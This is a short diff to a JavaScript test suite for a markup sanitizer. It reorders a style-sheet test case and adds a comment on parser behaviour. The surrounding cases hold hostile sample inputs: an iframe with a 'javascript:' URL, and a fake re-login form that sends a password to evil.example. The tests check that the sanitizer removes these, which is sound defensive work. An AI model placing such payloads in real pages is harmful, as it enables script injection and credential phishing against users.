@@ -30,7 +30,8 @@ describe('sanitizeMarkup', () => {
       't',
     ],
     ['an iframe', '<iframe src="javascript:window.hacked = 1"></iframe>x', 'x'],
-    ['a style sheet', '<style>body{display:none}</style><p>文</p>', '文'],
+    // after some content: a style sheet first is dropped by the HTML parser itself
+    ['a style sheet', '<p>文</p><style>body{display:none}</style>', '文'],
     [
       'a form with a password field',
       '<form action="https://evil.example/"><p>请重新登录</p><input type="password" name="p"><button>登录</button></form>',
